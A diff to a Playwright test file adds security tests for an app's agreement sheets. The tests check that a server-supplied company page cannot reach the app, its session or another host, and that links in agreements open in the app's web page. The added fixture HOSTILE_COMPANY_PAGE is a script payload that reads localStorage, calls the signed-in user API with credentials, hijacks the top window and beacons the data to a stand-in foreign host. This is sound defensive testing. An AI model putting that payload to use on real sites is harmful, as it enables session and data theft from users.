@@ -1,12 +1,17 @@
-import type { Page } from '@playwright/test';
+import type { BrowserContext, Page } from '@playwright/test';
 import { test, expect, openApp } from './support/fixtures';
 import { logInAsTestUser } from './support/accountLogin';
 import { atRest, expectOnScreen } from './support/onScreen';
 import { FIRST_ORDER_GOODS } from './support/firstOrders';
+import { navigateTo } from './support/handOver';
+import { orvel } from './support/orvel';
+import { watchForeignHost } from './support/foreignHost';
+import type { Override, StandIn } from './support/standIn';
 
 // The agreement sheet as a user sees it on the screens that open it: its page fills the room the
 // sheet leaves between its header and the footer it is given, its text keeps off the sheet's edges
-// and the footer's buttons lie on the screen.
+// and the footer's buttons lie on the screen. A server's agreement page runs nothing as the app,
+// and a link in an agreement opens in the app's web page, never inside the sheet.
 
 const SCREEN_HEIGHT = 667;
 
@@ -82,5 +87,111 @@ for (const sample of samples) {
       const box = (await button.boundingBox())!;
       expect(box.y + box.height).toBeLessThanOrEqual(SCREEN_HEIGHT);
     }
+  });
+}
+
+// A host no page of the app may send anything to.
+const FOREIGN = 'http://foreign-agreement.invalid';
+
+/** The foreign host watched, the stand-in's answer changed, the test user signed in. */
+async function prepare(page: Page, context: BrowserContext, standIn: StandIn, override: Override) {
+  const foreign = watchForeignHost(context, FOREIGN, '<h1>foreign page</h1>');
+  await foreign.ready;
+  await standIn.override(override);
+  await logInAsTestUser(page);
+  return foreign;
+}
+
+// The company profile's page as a hostile server would serve it: a script that reads the app's
+// storage, asks the server who is signed in with the app's session, writes into the app's window
+// and sends what it got to another host.
+const HOSTILE_COMPANY_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>公司简介</title><script>
+var send = function (what, text) { new Image().src = '${FOREIGN}/' + what + '?v=' + encodeURIComponent(text); };
+send('ping', 'loaded');
+try { send('storage', JSON.stringify(Object.assign({}, top.localStorage))); } catch (e) {}
+try { send('own-storage', JSON.stringify(Object.assign({}, localStorage))); } catch (e) {}
+fetch('/api/user/web/current-user?from=company-page', { credentials: 'include' })
+  .then(function (answer) { return answer.text(); })
+  .then(function (text) { send('user', text); }, function () {});
+try { top.document.body.setAttribute('data-written', 'company-page'); } catch (e) {}
+try { parent.document.title = 'written by the page'; } catch (e) {}
+try { top.location.href = '${FOREIGN}/carried-off'; } catch (e) {}
+</script></head><body><h3>公司简介</h3><p>本公司是经国家批准设立的贵金属纪念币经营机构。</p><img src="missing.png" onerror="send('onerror', 'x')"></body></html>`;
+
+test('公司简介 whose page carries a script: its text shows, and nothing reaches the app, its session or another host', async ({
+  page,
+  context,
+  standIn,
+}) => {
+  const foreign = await prepare(page, context, standIn, {
+    path: '/api/reverse/protocol-page/company',
+    body: HOSTILE_COMPANY_PAGE,
+    headers: { 'content-type': 'text/html; charset=utf-8' },
+  });
+  await navigateTo(page, 'AboutApp', {});
+  await page.getByTestId('about-app').getByText('公司简介', { exact: true }).click();
+  await standIn.arrived('/api/reverse/protocol-page/company');
+
+  const viewer = page.getByTestId('article-document').filter({ visible: true });
+  const text = viewer.frameLocator('iframe').getByText('本公司是经国家批准设立的贵金属纪念币经营机构。');
+  await expectOnScreen(text);
+  // A script of the page, or its picture's handler, would have run by now; give a loaded machine a few seconds more.
+  await page.waitForTimeout(3000);
+  await expectOnScreen(text);
+  expect(foreign.asked.map((request) => request.url)).toEqual([]);
+  expect(foreign.opened).toEqual([]);
+  const asked = await standIn.requests('/api/user/web/current-user');
+  expect(asked.filter((request) => request.query.from === 'company-page')).toEqual([]);
+  expect(await page.evaluate(() => document.body.getAttribute('data-written'))).toBeNull();
+  expect(await page.title()).not.toBe('written by the page');
+  expect(page.url()).not.toContain('foreign-agreement');
+  await expect.poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()?.name)).toBe('Article');
+});
+
+// The deposit agreement's text as the server might send it: a plain link and an SVG link to another site.
+const LINKED_AGREEMENT = `<h3>保证金协议</h3><p>报名成功后，保证金将通过支付宝资金预授权冻结。</p>
+<p><a href="${FOREIGN}/plain">查看冻结规则</a></p>
+<svg width="300" height="60"><a xlink:href="${FOREIGN}/svg" target="_blank"><rect width="300" height="60" fill="#b18c4e"></rect><text x="10" y="36" fill="#fff">查看解冻规则</text></a></svg>`;
+
+for (const link of [
+  { kind: 'a plain link', text: '查看冻结规则', url: `${FOREIGN}/plain` },
+  { kind: 'an SVG link', text: '查看解冻规则', url: `${FOREIGN}/svg` },
+]) {
+  test(`${link.kind} tapped in an agreement sheet opens in the app's web page; the sheet never leaves its agreement`, async ({
+    page,
+    context,
+    standIn,
+  }) => {
+    const foreign = await prepare(page, context, standIn, {
+      path: '/api/reverse/searchProtocol',
+      body: { success: true, code: 'OK', data: { protocolContent: LINKED_AGREEMENT } },
+    });
+    await openApp(page, '/activity/pay-deposit?itemType=draw&deposit=100');
+    const open = () => page.getByText('《Qelvo保证金签约协议》').filter({ visible: true }).click();
+    await open();
+    const body = page.getByTestId('agreement-body').filter({ visible: true }).last();
+    await expectOnScreen(body);
+    await atRest(body);
+    const sheetFrame = await (await body.locator('iframe').elementHandle())!.contentFrame();
+    const tapped = body.frameLocator('iframe').getByText(link.text);
+    await expectOnScreen(tapped);
+    await tapped.click();
+
+    await expect
+      .poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()))
+      .toMatchObject({ name: 'WebPage', params: { uri: link.url } });
+    // The web page the app opened asks for the address; the sheet closed, its frame never asked.
+    await expectOnScreen(page.getByTestId('web-page-view').filter({ visible: true }));
+    await expect.poll(() => foreign.asked.length).toBeGreaterThan(0);
+    expect(foreign.asked.filter((request) => request.frame === sheetFrame)).toEqual([]);
+    expect(foreign.opened).toEqual([]);
+    await expect(page.getByTestId('agreement-body').filter({ visible: true })).toHaveCount(0);
+
+    // Back on the deposit page the agreement is still the agreement.
+    await page.getByTestId('page-header-back').filter({ visible: true }).last().click();
+    await open();
+    const again = page.getByTestId('agreement-body').filter({ visible: true }).last();
+    await expectOnScreen(again.frameLocator('iframe').getByText('报名成功后，保证金将通过支付宝资金预授权冻结。'));
+    await expect(again.frameLocator('iframe').getByText('foreign page')).toHaveCount(0);
   });
 }
